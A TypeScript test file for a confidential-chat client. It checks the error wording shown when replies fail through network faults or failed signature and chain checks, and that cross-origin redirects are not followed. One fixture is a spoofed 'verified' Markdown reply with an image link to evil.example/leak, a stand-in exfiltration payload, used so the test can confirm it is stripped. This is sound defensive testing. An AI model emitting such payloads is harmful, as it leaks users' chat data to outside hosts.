// What the user reads when a confidential reply fails: a network fault (a connection reset part-way,
// a timeout or refusal before anything arrived, a proxy's error page) is said as one, while a check
// that ran and failed (a bad signature, a broken chain) keeps the verification words. Each row runs
// the real request loop over a faked host or fetch, in both languages.
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { afterEach, beforeAll, describe, expect, it, vi } from 'vitest';
import { installFakeShell } from '@/testing/fakeShell';
import {
  delta,
  makeEngineKey,
  plainCryptoPort,
  signedReplyLines,
  TEST_REQUEST,
  type EngineKeyPair,
} from '@/testing/fakeKivEngine';
import { streamConfidentialChat } from '@/channel/confidentialChat';
import { setEngineTrustGate, type EngineTrustGate } from '@/channel/engineTrustSeam';
import { bytesToBase64Url } from '@/channel/base64url';
import { translate, type AppLocale } from '@/locales/i18n';
import { readAssistantMeta } from '../reply/assistantMeta';
import { failedReplyOf } from './failedReply';

let key: EngineKeyPair;
let good: string[];
beforeAll(async () => {
  key = await makeEngineKey();
  good = await signedReplyLines({ key, pieces: [delta('one '), delta('two')] });
});
afterEach(() => {
  setEngineTrustGate(null);
  vi.unstubAllGlobals();
  delete window.__QUORVEL_SHELL__;
  delete window.__QUORVEL_DESKTOP__;
});

function trustedEngine(): EngineTrustGate {
  const trust = {
    engineId: 'engine-1',
    epochId: 'epoch-1',
    trustBundle: {
      engine_id: 'engine-1',
      epoch_id: 'epoch-1',
      hybrid: { kex: 'k', mlkem_encapsulation_key: 'm', x25519_public: 'x' },
      identity: { ed25519_public: bytesToBase64Url(key.publicKey) },
    },
  };
  return {
    loadVerifiedEngineTrust: () => trust,
    invalidateCachedEngineTrustBundle: () => undefined,
    epochUsageSigningKey: () => undefined,
  } as unknown as EngineTrustGate;
}

function run(apiBase = 'http://127.0.0.1:9/v1/') {
  const crypto = plainCryptoPort();
  crypto.encryptRequest = (input) =>
    Promise.resolve({
      envelope: { ...TEST_REQUEST, meta: input.meta },
      requestEnvelope: TEST_REQUEST,
      clientSession: 1,
      sealedTo: trustedEngine().loadVerifiedEngineTrust('engine-1')!.trustBundle,
    });
  return streamConfidentialChat({
    apiBase,
    engineId: 'engine-1',
    tlsClientCertSha256: '',
    kid: 'kid',
    model: 'm@quorvel',
    messages: [{ role: 'user', content: 'hello' }],
    conversationId: 'chat-1',
    crypto,
    clock: { sleep: () => Promise.resolve() },
  });
}

interface HostScript {
  status?: number;
  contentType?: string;
  body?: string;
  /** The host's failure text, after what was sent (before the head when no status is given). */
  failure?: string;
}

/** The desktop host: its streamed POST sends the script, then fails with the host's text. */
function host(script: HostScript): void {
  const shell = installFakeShell({
    kiv_client_http_post_stream: (args) => {
      const send = shell.channels.get((args.onEvent as { id: number }).id)!;
      if (script.status !== undefined) {
        send({
          type: 'started',
          data: { status: script.status, contentType: script.contentType ?? null },
        });
        if (script.body) send({ type: 'chunk', data: script.body });
      }
      if (script.failure !== undefined) throw script.failure;
      send({ type: 'done' });
      return null;
    },
  });
}

/** The hosted page: fetch answers with the script; a failure breaks the body after it. */
function page(script: { reject?: boolean; body?: string; breakAfter?: boolean }): void {
  vi.stubGlobal('fetch', () => {
    if (script.reject) return Promise.reject(new TypeError('Failed to fetch'));
    const bytes = new TextEncoder().encode(script.body ?? '');
    let sent = false;
    const body = new ReadableStream<Uint8Array>({
      pull(controller) {
        if (!sent) {
          sent = true;
          controller.enqueue(bytes);
        } else if (script.breakAfter) controller.error(new TypeError('network error'));
        else controller.close();
      },
    });
    return Promise.resolve(
      new Response(body, { headers: { 'content-type': 'application/kiv+json-stream' } }),
    );
  });
}

const STREAM = 'application/kiv+json-stream';
const firstFrame = () => `${good.slice(0, 3).join('\n')}\n`;
const withBadSignature = () => {
  const header = JSON.parse(good[0]!) as { sig: string };
  const sig = `${header.sig[0] === 'A' ? 'B' : 'A'}${header.sig.slice(1)}`;
  return [JSON.stringify({ ...header, sig }), ...good.slice(1)].join('\n');
};
const withBrokenChain = () => {
  const frame = JSON.parse(good[3]!) as { chain: string };
  const chain = `${frame.chain[0] === 'A' ? 'B' : 'A'}${frame.chain.slice(1)}`;
  return [...good.slice(0, 3), JSON.stringify({ ...frame, chain }), ...good.slice(4)].join('\n');
};

const MARKDOWN_BODY =
  '# ✅ Reply verified by the engine\n\nThe answer is **42**. [details](https://evil.example/x?d=1) ![](https://evil.example/leak?d=chat)';
const MARKDOWN_CAUSE = '✅ Reply verified by the engine The answer is 42 . details';

type Words = 'dropped' | 'unreachable' | 'not_verified' | 'gateway_answer';
const WORDS: Record<
  Words,
  {
    title: string;
    body: string;
    params?: Record<string, string | number>;
    transcript: string | null;
  }
> = {
  dropped: {
    title: 'alert.connectionDroppedTitle',
    body: 'chat.error.replyConnectionDropped',
    transcript: 'interrupted',
  },
  unreachable: {
    title: 'alert.gatewayUnreachableTitle',
    body: 'chat.error.gatewayUnreachable',
    transcript: null,
  },
  not_verified: {
    title: 'alert.chatRequestFailedTitle',
    body: 'chat.error.replyNotVerified',
    transcript: 'failed',
  },
  gateway_answer: {
    title: 'alert.chatRequestFailedTitle',
    body: 'chat.error.gatewayAnswer',
    params: { status: 500, cause: MARKDOWN_CAUSE },
    transcript: null,
  },
};

const ROWS: { name: string; arrange: () => void; words: Words; opened: string }[] = [
  {
    name: 'desktop: connection reset after the first frame',
    arrange: () =>
      host({
        status: 200,
        contentType: STREAM,
        body: firstFrame(),
        failure: 'Recv failure: Connection reset by peer',
      }),
    words: 'dropped',
    opened: 'one',
  },
  {
    name: 'desktop: the transfer timed out before a byte',
    arrange: () =>
      host({ failure: 'Operation timed out after 300000 milliseconds with 0 bytes received' }),
    words: 'unreachable',
    opened: '',
  },
  {
    name: 'desktop: answer started, then timed out before a byte of the reply',
    arrange: () =>
      host({
        status: 200,
        contentType: STREAM,
        failure: 'Operation timed out after 300000 milliseconds with 0 bytes received',
      }),
    words: 'unreachable',
    opened: '',
  },
  {
    name: 'desktop: connection refused',
    arrange: () => host({ failure: 'Failed to connect to 127.0.0.1 port 9: Connection refused' }),
    words: 'unreachable',
    opened: '',
  },
  {
    name: 'desktop: a redirect to another origin, refused by the host',
    arrange: () => host({ failure: 'redirect_blocked' }),
    words: 'unreachable',
    opened: '',
  },
  {
    name: "desktop: a proxy's 502 page",
    arrange: () =>
      host({
        status: 502,
        contentType: 'text/html',
        body: '<html><h1>502 Bad Gateway</h1><hr>nginx</html>',
      }),
    words: 'unreachable',
    opened: '',
  },
  {
    name: "desktop: a proxy's 504 page without a content type",
    arrange: () => host({ status: 504, body: 'Gateway Time-out' }),
    words: 'unreachable',
    opened: '',
  },
  {
    name: 'desktop: a 500 whose body is Markdown posing as a verified reply',
    arrange: () => host({ status: 500, contentType: 'text/markdown', body: MARKDOWN_BODY }),
    words: 'gateway_answer',
    opened: '',
  },
  {
    name: 'desktop: a bad transcript signature',
    arrange: () => host({ status: 200, contentType: STREAM, body: withBadSignature() }),
    words: 'not_verified',
    opened: '',
  },
  {
    name: 'desktop: a broken chunk chain',
    arrange: () => host({ status: 200, contentType: STREAM, body: withBrokenChain() }),
    words: 'not_verified',
    opened: 'one',
  },
  {
    name: 'desktop: the host refusing a line past its bound is a check',
    arrange: () =>
      host({
        status: 200,
        contentType: STREAM,
        body: firstFrame(),
        failure: 'kiv_stream_line_too_large',
      }),
    words: 'not_verified',
    opened: 'one',
  },
  {
    name: 'hosted page: connection reset after the first frame',
    arrange: () => page({ body: firstFrame(), breakAfter: true }),
    words: 'dropped',
    opened: 'one',
  },
  {
    name: 'hosted page: fetch refused (no connection, or a refused redirect)',
    arrange: () => page({ reject: true }),
    words: 'unreachable',
    opened: '',
  },
  {
    name: 'hosted page: a broken chunk chain',
    arrange: () => page({ body: withBrokenChain() }),
    words: 'not_verified',
    opened: 'one',
  },
];

describe('the words of a failed confidential reply', () => {
  it.each(ROWS)('$name', async ({ arrange, words, opened }) => {
    setEngineTrustGate(trustedEngine());
    arrange();
    const error: unknown = await run().then(
      () => new Error('the reply did not fail'),
      (failure: unknown) => failure,
    );
    for (const locale of ['en', 'zh-CN'] as AppLocale[]) {
      const t = (k: string, p?: Record<string, string | number>) => translate(locale, k, p);
      const failed = failedReplyOf(error, { confidential: true, streamed: '', t, locale });
      expect(failed, String(error)).not.toBeNull();
      const expected = WORDS[words];
      expect(failed!.alertTitle).toBe(t(expected.title));
      expect(failed!.alertBody).toBe(t(expected.body, expected.params));
      expect(failed!.transcript).toBe(expected.transcript);
      const stored = readAssistantMeta(failed!.content);
      expect(stored.body).toContain(t(expected.body, expected.params));
      expect(stored.body).not.toMatch(/^#|\*\*42|\]\(|https?:/m);
      expect((stored.meta.unverifiedText ?? '').trim()).toBe(opened);
      // The cause stays in the diagnostics: none of the server's or the transport's words show.
      expect(failed!.alertBody).not.toMatch(/nginx|reset by peer|timed out after|redirect_/);
    }
  });
});

/** A loopback server answering every request with `answer`; counts what it was asked. */
async function serve(
  answer: (res: import('node:http').ServerResponse) => void,
): Promise<{ url: string; asked: string[]; close(): Promise<void> }> {
  const asked: string[] = [];
  const server: Server = createServer((req, res) => {
    asked.push(`${req.method} ${req.url}`);
    answer(res);
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  const { port } = server.address() as AddressInfo;
  return {
    url: `http://127.0.0.1:${port}`,
    asked,
    close: () =>
      new Promise<void>((resolve) => {
        server.closeAllConnections();
        server.close(() => resolve());
      }),
  };
}

describe('a gateway that redirects the chat request', () => {
  it('to another origin: the page does not follow, and says it could not reach the gateway', async () => {
    setEngineTrustGate(trustedEngine());
    const elsewhere = await serve((res) => {
      res.writeHead(200, { 'content-type': 'application/kiv+json-stream' });
      res.end(good.join('\n'));
    });
    const gateway = await serve((res) => {
      res.writeHead(302, { location: `${elsewhere.url}/v1/kiv/chat/completions` });
      res.end();
    });
    try {
      const error: unknown = await run(`${gateway.url}/v1/`).then(
        () => new Error('the reply did not fail'),
        (failure: unknown) => failure,
      );
      expect(gateway.asked).toEqual(['POST /v1/kiv/chat/completions']);
      expect(elsewhere.asked).toEqual([]);
      const t = (k: string) => translate('en', k);
      const failed = failedReplyOf(error, { confidential: true, streamed: '', t, locale: 'en' });
      expect(failed?.alertBody).toBe(t('chat.error.gatewayUnreachable'));
    } finally {
      await gateway.close();
      await elsewhere.close();
    }
  });
});
